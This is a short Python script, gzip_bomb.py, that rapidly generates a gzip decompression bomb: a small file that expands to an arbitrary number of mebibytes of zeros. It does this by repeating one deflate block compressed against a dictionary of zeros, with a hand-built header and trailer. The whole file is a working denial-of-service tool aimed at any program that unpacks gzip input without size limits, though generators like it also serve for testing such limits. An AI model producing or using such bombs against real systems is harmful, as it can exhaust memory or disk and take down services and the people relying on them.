#!/usr/bin/python3
"""Writes a gzip file (one member) of SIZE_MIB mebibytes of zeros in about a
thousandth of that, in seconds rather than the minutes compressing them would
take: a first mebibyte deflated and flushed to a byte boundary, then one
deflated mebibyte that refers only to the zeros before it (compressed against
a dictionary of zeros), repeated, then the final empty block and the trailer.

Usage: gzip_bomb.py SIZE_MIB OUTPUT
"""

import struct
import sys
import zlib

MIB = 1 << 20


def main():
    count = int(sys.argv[1])
    zeros = bytes(MIB)
    first = zlib.compressobj(9, zlib.DEFLATED, -15)
    head = first.compress(zeros) + first.flush(zlib.Z_FULL_FLUSH)
    # The window behind every later mebibyte holds zeros only: the dictionary.
    again = zlib.compressobj(9, zlib.DEFLATED, -15, zdict=bytes(32 * 1024))
    middle = again.compress(zeros) + again.flush(zlib.Z_FULL_FLUSH)
    tail = zlib.compressobj(9, zlib.DEFLATED, -15).flush(zlib.Z_FINISH)
    crc = 0
    for _ in range(count):
        crc = zlib.crc32(zeros, crc)
    with open(sys.argv[2], "wb") as out:
        out.write(b"\x1f\x8b\x08\x00\x00\x00\x00\x00\x02\x03")  # gzip, deflate, no name, no time, Unix
        out.write(head)
        for _ in range(count - 1):
            out.write(middle)
        out.write(tail)
        out.write(struct.pack("<II", crc, (count * MIB) & 0xFFFFFFFF))


if __name__ == "__main__":
    main()
